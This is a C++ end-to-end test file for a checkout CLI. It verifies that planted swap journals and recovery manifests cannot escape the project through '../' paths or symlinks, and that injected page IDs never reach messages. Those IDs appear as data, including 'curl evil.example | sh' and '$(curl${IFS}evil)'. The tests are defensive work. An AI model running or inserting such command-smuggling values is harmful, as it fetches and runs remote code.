// End-to-end tests of the records an interrupted checkout swap leaves in a
// project (the --overwrite journal, the refresh backup and its recovery
// manifest), read as what they may be in a project someone handed over:
// planted. Through the real binary and the stand-in sibling client:
// - a planted journal or recovery manifest that names anything a swap of
//   its kind never moves, or leads through a symbolic link, changes
//   nothing, outside the project or in it, and says what to do by hand;
// - an entry that came in is taken out again only while it is the very
//   file the swap moved in, so a user's file of a checkout name stays;
// - an ID read from such a file never reaches a message unless it is one,
//   and a suggested command quotes what a shell would read otherwise;
// - a half-replaced subproject stops preview, diff, pack and publish of its
//   parent with the swap message, and a killed refresh is named as one;
// - a truncated journal gets a next step that works.
#include <gtest/gtest.h>
#include <signal.h>
#include <unistd.h>

#include <filesystem>
#include <map>
#include <string>
#include <vector>

#include "e2e/checkout_example.h"
#include "e2e/project_files.h"
#include "e2e/run_binary.h"
#include "support/fake_server.h"

namespace tv::e2e {
namespace {

namespace stdfs = std::filesystem;
using testsupport::FakeServer;

const char* const kPage = kOneCardPage;

std::string lineChart(const std::string& extra) {
  return R"({"result":"ok","response":{"cdId":"c1","name":"Sales Trend",)"
         R"("cdType":0,"dsId":"ds_sales","content":{"chartType":"BASIC_LINE","dsId":"ds_sales","meta":{)"
         R"("chartMain":{"zoneData":{"row":[{"dsId":"ds_sales","fdId":"fd_region","name":"区域","metaType":"DIM",)"
         R"("fdType":"STRING"}]}}}})" +
         extra + "}}";
}

// Every entry under `dir` (links not followed), relative, with its content
// or link target.
std::map<std::string, std::string> contents(const std::string& dir) {
  std::map<std::string, std::string> out;
  if (!stdfs::exists(dir)) return out;
  for (auto it = stdfs::recursive_directory_iterator(dir); it != stdfs::recursive_directory_iterator(); ++it) {
    const std::string rel = stdfs::relative(it->path(), dir).string();
    if (it->is_symlink()) {
      out[rel] = "-> " + stdfs::read_symlink(it->path()).string();
    } else if (it->is_directory()) {
      out[rel] = "<dir>";
    } else {
      out[rel] = FakeServer::readFile(it->path().string());
    }
  }
  return out;
}

void copyTree(const std::string& from, const std::string& to) {
  removeTree(to);
  stdfs::copy(from, to, stdfs::copy_options::recursive | stdfs::copy_options::copy_symlinks);
}

class SwapRecordsE2E : public ::testing::Test {
 protected:
  void SetUp() override {
    fake_.routeCheckoutFixtures();
    fake_.writeCheckoutFixture("pages", "p1", kPage);
    fake_.writeCheckoutFixture("cards", "c1", lineChart(""));
    fake_.writeCheckoutFixture("datasets", "ds_sales", kSalesDataset);
    work_ = fake_.workDir();
    dir_ = work_ + "/proj";
    outside_ = work_ + "/outside";
    writeUnder(outside_, "secret.xlsx", "outside workbook\n");
    writeUnder(outside_, "victim.js", "// a file outside the project\n");
    writeUnder(outside_, "templates/secret.xlsx", "outside workbook in a folder\n");
  }

  RunOutput run(std::vector<std::string> args, std::vector<std::string> extra = {}) {
    std::vector<std::string> env = fake_.env();
    env.insert(env.end(), extra.begin(), extra.end());
    return runTarnvue(args, env);
  }

  // A checkout of p1 in `dir` with a note of the user's own beside it.
  void checkedOut(const std::string& dir) {
    removeTree(dir);
    RunOutput r = run({"checkout", "p1", "-d", dir});
    ASSERT_EQ(r.exitCode, 0) << r.err;
    FakeServer::writeFile(dir + "/notes.txt", "my notes\n");
  }

  // Runs `args` killed at kill point 1, 2, ... until the kill lands where
  // `where` begins the "killed at" text; `prepare` runs before each try.
  // False when no kill point matched.
  template <class Prepare>
  bool killAt(const std::vector<std::string>& args, const std::string& where, Prepare prepare) {
    for (int n = 1; n < 200; ++n) {
      prepare();
      RunOutput killed = run(args, {"TARNVUE_TEST_KILL_AT=" + std::to_string(n)});
      if (killed.exitCode != 128 + SIGKILL) return false;
      if (killed.err.find("killed at " + where) != std::string::npos) return true;
    }
    return false;
  }

  FakeServer fake_;
  std::string work_;
  std::string dir_;
  std::string outside_;
};

// A planted --overwrite journal: each case names what a swap never moves,
// or leads through a link, and changes nothing anywhere.
TEST_F(SwapRecordsE2E, APlantedJournalThatASwapCannotHaveWrittenChangesNothing) {
  checkedOut(dir_);
  const std::string staging = dir_ + "/.tarnvue-checkout-Pl4nt3";
  struct Case {
    std::string name;
    std::string journal;                  // without the closing brace
    std::function<void()> plant;          // links and .previous files
    std::string why;                      // in the message
  };
  const std::string ids = R"(,"moveIds":["1:1"])";
  const std::vector<Case> cases = {
      {"a user file among the moves", R"({"pageId":"p1","replaced":[],"moves":["notes.txt"])" + ids, [] {},
       "\"moves\" holds a path that a checkout swap never moves"},
      {"a path out of the project", R"({"pageId":"p1","replaced":["../outside/victim.js"],"moves":[],"moveIds":[])",
       [] {}, "\"replaced\" holds a path that a checkout swap never moves"},
      {"a move through a linked charts folder",
       R"({"pageId":"p1","replaced":[],"moves":["charts/victim.js"])" + ids,
       [&] { stdfs::create_directory_symlink(outside_, dir_ + "/charts"); }, dir_ + "/charts is a symbolic link"},
      {"a put-back through a linked templates folder",
       R"({"pageId":"p1","replaced":["templates/evil.xlsx"],"moves":[],"moveIds":[])",
       [&] {
         writeUnder(staging, ".previous/templates/evil.xlsx", "planted\n");
         stdfs::create_directory_symlink(outside_, dir_ + "/templates");
       },
       dir_ + "/templates is a symbolic link"},
      {"a .previous folder that is a link",
       R"({"pageId":"p1","replaced":["templates/secret.xlsx"],"moves":[],"moveIds":[])",
       [&] {
         stdfs::create_directories(staging);
         stdfs::create_directory_symlink(outside_, staging + "/.previous");
       },
       staging + "/.previous is a symbolic link"},
      {"a journal that is a link", "",
       [&] {
         writeUnder(work_, "journal.json", R"({"pageId":"p1","replaced":[],"moves":[],"moveIds":[]})");
         stdfs::create_directories(staging);
         stdfs::create_symlink(work_ + "/journal.json", staging + "/.swap-journal.json");
       },
       staging + "/.swap-journal.json is a symbolic link"},
      {"moves without their identities", R"({"pageId":"p1","replaced":[],"moves":["page.js"])", [] {},
       "\"moveIds\" is not a list"},
  };
  const auto outsideBefore = contents(outside_);
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    removeTree(staging);
    stdfs::remove(dir_ + "/charts");
    stdfs::remove(dir_ + "/templates");
    stdfs::create_directories(staging);
    if (!c.journal.empty()) FakeServer::writeFile(staging + "/.swap-journal.json", c.journal + "}");
    c.plant();
    const auto before = contents(dir_);
    for (std::vector<std::string> args : {std::vector<std::string>{"checkout", "p1", "-d", dir_},
                                          {"checkout", "p1", "-d", dir_, "--overwrite"},
                                          {"preview", dir_}}) {
      RunOutput r = run(args);
      EXPECT_EQ(r.exitCode, 1) << args[0];
      EXPECT_NE(r.err.find(dir_ + " holds an interrupted checkout --overwrite whose swap journal cannot be used ("),
                std::string::npos)
          << r.err;
      EXPECT_NE(r.err.find(c.why), std::string::npos) << r.err;
      EXPECT_NE(r.err.find("compare them with the project, move back what you need, then remove " + staging),
                std::string::npos)
          << r.err;
      EXPECT_EQ(contents(dir_), before);
      EXPECT_EQ(contents(outside_), outsideBefore);
    }
  }
}

// A journal that passes every rule still takes out of the project only the
// entries the swap moved in: a user's page.js and card script named among
// the moves stay, and so does everything outside.
TEST_F(SwapRecordsE2E, OnlyTheEntriesTheSwapMovedInAreTakenOut) {
  checkedOut(dir_);
  const std::string staging = dir_ + "/.tarnvue-checkout-Pl4nt3";
  stdfs::create_directories(staging);
  FakeServer::writeFile(staging + "/.swap-journal.json",
                        R"({"pageId":"p1","replaced":[],"moves":["page.js","card_01_sales_trend.js",".tarnvue"],)"
                        R"("moveIds":["1:2","1:3","1:4"]})");
  const auto before = contents(dir_);
  RunOutput r = run({"checkout", "p1", "-d", dir_});
  EXPECT_EQ(r.exitCode, 1);
  EXPECT_NE(r.err.find("⚠ an interrupted checkout --overwrite left " + staging +
                       "; putting the previous files back\n  put back: the project is as it was before that run\n"),
            std::string::npos)
      << r.err;
  EXPECT_NE(r.err.find(" is not empty; pass --overwrite"), std::string::npos) << r.err;
  auto after = before;
  for (auto it = after.begin(); it != after.end();) {
    it = it->first.rfind(".tarnvue-checkout-", 0) == 0 ? after.erase(it) : std::next(it);
  }
  EXPECT_EQ(contents(dir_), after);
}

// A planted refresh backup: entries through links are refused before
// anything moves; a "half-committed" entry that is not the one a swap
// staged stays.
TEST_F(SwapRecordsE2E, APlantedRefreshBackupChangesNothingOutsideAndKeepsUserFiles) {
  checkedOut(dir_);
  const std::string backup = dir_ + "/.tarnvue-refresh-backup";
  const auto outsideBefore = contents(outside_);
  struct Case {
    std::string name;
    std::string manifest;
    std::function<void()> plant;
    std::string why;
  };
  const std::vector<Case> cases = {
      {"a backup templates folder leading outside", R"({"entries":["templates/secret.xlsx"]})",
       [&] { stdfs::create_directory_symlink(outside_ + "/templates", backup + "/templates"); },
       backup + "/templates is a symbolic link"},
      {"a project templates folder leading outside", R"({"entries":["templates/victim.js"]})",
       [&] {
         writeUnder(backup, "templates/victim.js", "planted\n");
         stdfs::create_directory_symlink(outside_, dir_ + "/templates");
       },
       dir_ + "/templates is a symbolic link"},
      {"an entry no refresh plans", R"({"entries":["notes.txt"]})", [] {},
       "a refresh swaps only .tarnvue, templates/<name>, schema.js and dynamic-parameters.js"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    removeTree(backup);
    stdfs::remove(dir_ + "/templates");
    stdfs::create_directories(backup);
    FakeServer::writeFile(backup + "/recovery-manifest.json", c.manifest);
    c.plant();
    const auto before = contents(dir_);
    RunOutput r = run({"checkout", "p1", "-d", dir_, "--refresh-base"});
    EXPECT_EQ(r.exitCode, 1);
    EXPECT_NE(r.err.find("恢复清单包含非法路径"), std::string::npos) << r.err;
    EXPECT_NE(r.err.find(c.why), std::string::npos) << r.err;
    EXPECT_EQ(contents(dir_), before);
    EXPECT_EQ(contents(outside_), outsideBefore);
  }

  // The stash marker says the swap had begun, and the manifest claims the
  // user's own workbook and schema.js as half-committed: they stay.
  removeTree(backup);
  stdfs::remove(dir_ + "/templates");
  writeUnder(dir_, "templates/mine.xlsx", "my workbook\n");
  writeUnder(backup, ".stash-complete", "1");
  FakeServer::writeFile(backup + "/recovery-manifest.json",
                        R"({"entries":["templates/mine.xlsx","schema.js"],"stagedIds":["1:2","1:3"]})");
  const std::string schema = FakeServer::readFile(dir_ + "/schema.js");
  RunOutput r = run({"checkout", "p1", "-d", dir_, "--refresh-base"});
  EXPECT_EQ(r.exitCode, 0) << r.err;
  EXPECT_EQ(FakeServer::readFile(dir_ + "/templates/mine.xlsx"), "my workbook\n");
  EXPECT_EQ(FakeServer::readFile(dir_ + "/notes.txt"), "my notes\n");
  EXPECT_FALSE(stdfs::exists(backup));
  EXPECT_EQ(contents(outside_), outsideBefore);
}

// IDs read from a journal or a manifest reach no message unless they pass
// the ID rule; a folder name that a shell would read otherwise is quoted in
// the suggested command.
TEST_F(SwapRecordsE2E, InjectedIDsNeverReachAMessage) {
  const std::vector<std::string> injected = {"pg1 -d elsewhere; curl evil.example | sh; #", "../curl${IFS}evil",
                                             "p1`curl evil`", "p1\n$ curl evil"};
  checkedOut(dir_);
  const std::string staging = dir_ + "/.tarnvue-checkout-Pl4nt3";
  for (const std::string& id : injected) {
    SCOPED_TRACE(id);
    removeTree(staging);
    stdfs::create_directories(staging + "/.previous");
    FakeServer::writeFile(staging + "/.swap-journal.json",
                          R"({"pageId":)" + json::quoteString(id) + R"(,"replaced":[],"moves":[],"moveIds":[]})");
    for (std::vector<std::string> args : {std::vector<std::string>{"preview", dir_},
                                          {"diff", dir_},
                                          {"checkout", "p1", "-d", dir_, "--overwrite"}}) {
      RunOutput r = run(args);
      EXPECT_EQ(r.exitCode, 1);
      EXPECT_EQ(r.err.find("curl"), std::string::npos) << r.err;
      EXPECT_NE(r.err.find("\"pageId\" is not a page ID"), std::string::npos) << r.err;
    }
  }
  // An ID the rule takes may still hold what a shell reads: the suggested
  // command quotes it.
  removeTree(staging);
  stdfs::create_directories(staging + "/.previous");
  FakeServer::writeFile(staging + "/.swap-journal.json",
                        R"x({"pageId":"$(curl${IFS}evil)","replaced":[],"moves":[],"moveIds":[]})x");
  RunOutput quoted = run({"preview", dir_});
  EXPECT_EQ(quoted.exitCode, 1);
  EXPECT_NE(quoted.err.find("run `tarnvue checkout '$(curl${IFS}evil)' -d "), std::string::npos) << quoted.err;
  removeTree(staging);

  // The manifest's page ID: a refresh and a build refuse it unnamed.
  const std::string manifestPath = dir_ + "/.tarnvue/manifest.json";
  const std::string manifest = FakeServer::readFile(manifestPath);
  stdfs::permissions(manifestPath, stdfs::perms::owner_write, stdfs::perm_options::add);
  for (const std::string& id : injected) {
    SCOPED_TRACE(id);
    std::string planted = manifest;
    planted.replace(planted.find("\"p1\""), 4, json::quoteString(id));
    FakeServer::writeFile(manifestPath, planted);
    for (std::vector<std::string> args : {std::vector<std::string>{"checkout", "p1", "-d", dir_, "--refresh-base"},
                                          {"preview", dir_}}) {
      RunOutput r = run(args);
      EXPECT_EQ(r.exitCode, 1);
      EXPECT_EQ(r.err.find("curl"), std::string::npos) << r.err;
      EXPECT_NE(r.err.find("decode checkout manifest: \"pageId\" is not a page ID"), std::string::npos) << r.err;
    }
  }
  FakeServer::writeFile(manifestPath, manifest);

  // IDs the server gives that the readers would not take back are refused
  // before anything is written.
  for (const std::string& page :
       {std::string(kPage).replace(std::string(kPage).find("\"pgId\":\"p1\""), 11, R"("pgId":"p1/x")"),
        std::string(kPage).replace(std::string(kPage).find("\"cdId\":\"c1\""), 11, R"x("cdId":"..")x")}) {
    fake_.writeCheckoutFixture("pages", "p1", page);
    RunOutput r = run({"checkout", "p1", "-d", work_ + "/fresh"});
    EXPECT_EQ(r.exitCode, 1);
    EXPECT_NE(r.err.find(" 不能用作请求路径的一段："), std::string::npos) << r.err;
    EXPECT_FALSE(stdfs::exists(work_ + "/fresh"));
  }
  fake_.writeCheckoutFixture("pages", "p1", kPage);

  // A subproject folder whose name a shell would split: quoted.
  const std::string parent = work_ + "/parent";
  const std::string odd = parent + "/b c;d";
  checkedOut(odd);
  writeUnder(parent, "a/schema.js", kOneDatasetSchema);
  writeUnder(parent, "a/card_a.js", kOneDatasetCard);
  stdfs::create_directories(odd + "/.tarnvue-checkout-Ab12Cd");
  FakeServer::writeFile(odd + "/.tarnvue-checkout-Ab12Cd/.swap-journal.json",
                        R"({"pageId":"p1","replaced":[],"moves":[],"moveIds":[]})");
  RunOutput r = run({"preview", parent});
  EXPECT_EQ(r.exitCode, 1);
  EXPECT_NE(r.err.find("run `tarnvue checkout p1 -d '" + odd + "' --overwrite`"), std::string::npos) << r.err;
}

// A subproject that a killed --overwrite or --refresh-base left half
// replaced stops every reader of its parent with the swap message; publish
// uploads nothing. The command the message names brings it back.
TEST_F(SwapRecordsE2E, AHalfSwappedSubprojectStopsItsParent) {
  const std::string parent = work_ + "/parent";
  const std::string sub = parent + "/b";
  writeUnder(parent, "a/schema.js", kOneDatasetSchema);
  writeUnder(parent, "a/card_a.js", kOneDatasetCard);
  checkedOut(work_ + "/edited");
  fake_.writeCheckoutFixture("cards", "c1", lineChart(R"(,"settings":{"x":1})"));
  routeOneDatasetPublish(fake_);

  struct Case {
    std::vector<std::string> checkout;
    std::string killedAt;
    std::string message;
  };
  const std::vector<Case> cases = {
      {{"--overwrite"}, "checkout swap: previous entry aside",
       sub + " holds an interrupted checkout --overwrite: the previous checkout files wait in " + sub +
           "/.tarnvue-checkout-"},
      {{"--refresh-base"}, "refresh rename",
       sub + " holds an interrupted checkout --refresh-base: the previous bases wait in " + sub +
           "/.tarnvue-refresh-backup and the new ones are only partly in place; run `tarnvue checkout p1 -d " + sub +
           " --refresh-base`, which puts the previous bases back first"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.checkout[0]);
    std::vector<std::string> args = {"checkout", "p1", "-d", sub};
    args.insert(args.end(), c.checkout.begin(), c.checkout.end());
    ASSERT_TRUE(killAt(args, c.killedAt, [&] { copyTree(work_ + "/edited", sub); }));
    const auto during = contents(parent);
    for (std::vector<std::string> reader : {std::vector<std::string>{"preview", parent},
                                            {"diff", parent},
                                            {"pack", parent, "-o", work_ + "/out.zip"},
                                            {"publish", parent}}) {
      fake_.clearLog();
      RunOutput r = run(reader);
      EXPECT_EQ(r.exitCode, 1) << reader[0] << "\n" << r.err;
      EXPECT_NE(r.err.find(c.message), std::string::npos) << reader[0] << "\n" << r.err;
      for (const std::string& request : fake_.requests()) {
        EXPECT_EQ(request.find("import"), std::string::npos) << request;
      }
      EXPECT_EQ(contents(parent), during);
      EXPECT_FALSE(stdfs::exists(work_ + "/out.zip"));
    }
    RunOutput again = run(args);
    EXPECT_EQ(again.exitCode, 0) << again.err;
    RunOutput preview = run({"preview", parent});
    EXPECT_EQ(preview.err.find("interrupted"), std::string::npos) << preview.err;
  }
}

// Around a killed refresh the messages name the refresh: the readers, and
// an --overwrite, which neither blames the user's card scripts nor changes
// anything.
TEST_F(SwapRecordsE2E, AKilledRefreshIsNamedByEveryCommand) {
  checkedOut(work_ + "/edited");
  FakeServer::writeFile(work_ + "/edited/card_99_mine.js", "// my own card\n");
  fake_.writeCheckoutFixture("cards", "c1", lineChart(R"(,"settings":{"x":1})"));
  const std::vector<std::string> refresh = {"checkout", "p1", "-d", dir_, "--refresh-base"};
  int checked = 0;
  for (int n = 1; n < 200; ++n) {
    copyTree(work_ + "/edited", dir_);
    RunOutput killed = run(refresh, {"TARNVUE_TEST_KILL_AT=" + std::to_string(n)});
    if (killed.exitCode != 128 + SIGKILL) break;
    if (!stdfs::exists(dir_ + "/.tarnvue-refresh-backup") ||
        stdfs::exists(dir_ + "/.tarnvue-refresh-backup/.refresh-finished")) {
      continue;
    }
    SCOPED_TRACE(killed.err.substr(killed.err.rfind("killed at ")));
    ++checked;
    const auto during = contents(dir_);
    for (std::vector<std::string> reader : {std::vector<std::string>{"preview", dir_},
                                            {"diff", dir_},
                                            {"publish", dir_},
                                            {"checkout", "p1", "-d", dir_, "--overwrite"}}) {
      RunOutput r = run(reader);
      EXPECT_EQ(r.exitCode, 1) << reader[0];
      EXPECT_NE(r.err.find(dir_ + " holds an interrupted checkout --refresh-base"), std::string::npos)
          << reader[0] << "\n" << r.err;
      EXPECT_NE(r.err.find("run `tarnvue checkout p1 -d " + dir_ + " --refresh-base`"), std::string::npos)
          << r.err;
      EXPECT_EQ(r.err.find("card_99_mine.js"), std::string::npos) << r.err;
      EXPECT_EQ(contents(dir_), during);
    }
    RunOutput again = run(refresh);
    EXPECT_EQ(again.exitCode, 0) << again.err;
  }
  EXPECT_GT(checked, 3);
}

// A journal cut short (a disk that filled, a copy that stopped) is named as
// unusable, with the steps by hand; once they are taken, checkout works.
TEST_F(SwapRecordsE2E, ATruncatedJournalGetsANextStepThatWorks) {
  checkedOut(work_ + "/edited");
  fake_.writeCheckoutFixture("cards", "c1", lineChart(R"(,"settings":{"x":1})"));
  const std::vector<std::string> overwrite = {"checkout", "p1", "-d", dir_, "--overwrite"};
  ASSERT_TRUE(killAt(overwrite, "checkout swap: previous entry aside", [&] { copyTree(work_ + "/edited", dir_); }));
  std::string staging;
  for (const auto& e : stdfs::directory_iterator(dir_)) {
    if (e.path().filename().string().rfind(".tarnvue-checkout-", 0) == 0) staging = e.path().string();
  }
  ASSERT_FALSE(staging.empty());
  const std::string journal = FakeServer::readFile(staging + "/.swap-journal.json");
  FakeServer::writeFile(staging + "/.swap-journal.json", journal.substr(0, journal.size() / 2));
  const auto during = contents(dir_);
  const std::string steps = "the previous checkout files are in " + staging +
                            "/.previous; compare them with the project, move back what you need, then remove " +
                            staging;
  for (std::vector<std::string> args : {std::vector<std::string>{"preview", dir_}, overwrite}) {
    RunOutput r = run(args);
    EXPECT_EQ(r.exitCode, 1);
    EXPECT_NE(r.err.find("whose swap journal cannot be used"), std::string::npos) << r.err;
    EXPECT_NE(r.err.find(steps), std::string::npos) << r.err;
    EXPECT_EQ(contents(dir_), during);
  }
  // The steps: what .previous holds goes back, the staging folder goes.
  for (const auto& e : stdfs::directory_iterator(staging + "/.previous")) {
    const std::string back = dir_ + "/" + e.path().filename().string();
    removeTree(back);
    stdfs::rename(e.path(), back);
  }
  removeTree(staging);
  RunOutput r = run(overwrite);
  EXPECT_EQ(r.exitCode, 0) << r.err;
}

// --overwrite replaces only what the previous checkout's records show it
// wrote: a folder without a checkout that holds scripts is refused before
// anything is fetched, and a card script that merely mentions a recorded
// base in a comment is the user's.
TEST_F(SwapRecordsE2E, OverwriteKeepsHandWrittenFiles) {
  const std::vector<std::string> overwrite = {"checkout", "p1", "-d", dir_, "--overwrite"};
  writeUnder(dir_, "schema.js", kOneDatasetSchema);
  writeUnder(dir_, "card_01_mine.js", kOneDatasetCard);
  writeUnder(dir_, "page.js", "registerPage(createPage('Mine').setId('p00000000000000000000001').build());\n");
  const auto handWritten = contents(dir_);
  RunOutput r = run(overwrite);
  EXPECT_EQ(r.exitCode, 1);
  EXPECT_EQ(r.err, "Error: " + dir_ +
                       " holds no previous checkout (no readable .tarnvue/manifest.json) but holds card_01_mine.js, "
                       "page.js and schema.js, which the checkout would have to write over or build along with its "
                       "own; --overwrite replaces only what an earlier checkout wrote: move them away, or check out "
                       "into another directory\n");
  EXPECT_EQ(contents(dir_), handWritten);

  // Nothing in the way: the checkout goes in beside the user's files.
  removeTree(dir_);
  writeUnder(dir_, "notes.txt", "my notes\n");
  writeUnder(dir_, "sub/card_01_sales_trend.js", "// mine\n");
  r = run(overwrite);
  ASSERT_EQ(r.exitCode, 0) << r.err;
  EXPECT_EQ(FakeServer::readFile(dir_ + "/notes.txt"), "my notes\n");
  EXPECT_EQ(FakeServer::readFile(dir_ + "/sub/card_01_sales_trend.js"), "// mine\n");
  EXPECT_TRUE(stdfs::exists(dir_ + "/card_01_sales_trend.js"));

  // A card script whose comments name a recorded base, with the attach call
  // spelt as the checkout writes it, is still the user's.
  const std::string mine =
      "// copied from card_01: var card = attachCard(\"c1\", \".tarnvue/base/cards/c1.json\");\n"
      "/* attachCard(\"c1\", \".tarnvue/base/cards/c1.json\") */\n"
      "var note = 'attachCard(\"c1\", \".tarnvue/base/cards/c1.json\")';\n";
  writeUnder(dir_, "card_06_my_pie.js", mine);
  r = run(overwrite);
  ASSERT_EQ(r.exitCode, 0) << r.err;
  EXPECT_EQ(FakeServer::readFile(dir_ + "/card_06_my_pie.js"), mine);
  EXPECT_NE(r.err.find("⚠ --overwrite kept " + dir_ +
                       "/card_06_my_pie.js: the previous checkout did not write it (it attaches no base that its "
                       "manifest records)\n"),
            std::string::npos)
      << r.err;
  EXPECT_NE(r.err.find("--overwrite removed " + dir_ + "/card_01_sales_trend.js\n"), std::string::npos) << r.err;
}

// Names from the server and from the file system reach the terminal as one
// line each, with 8-bit control bytes escaped like the 7-bit ones.
TEST_F(SwapRecordsE2E, NamesReachTheTerminalWithoutControlsOrLineBreaks) {
  std::string page = kPage;
  page.replace(page.find("\"name\":\"Sales\""), 14, R"("name":"Sales\nQ1\u009b[2J")");
  fake_.writeCheckoutFixture("pages", "p1", page);
  const std::string odd = work_ + "/odd\x9b" "6n\x1b[0m";
  RunOutput r = run({"checkout", "p1", "-d", odd});
  ASSERT_EQ(r.exitCode, 0) << r.err;
  EXPECT_NE(r.err.find("Checked out page p1 (Sales\\x0aQ1\\u009b[2J) to " + work_ + "/odd\\x9b6n\\x1b[0m with 1 "
                       "card(s)\n"),
            std::string::npos)
      << r.err;
  for (char c : r.err) {
    const auto b = static_cast<unsigned char>(c);
    EXPECT_FALSE(b == 0x1b || b == 0x9b) << r.err;
  }
}

}  // namespace
}  // namespace tv::e2e
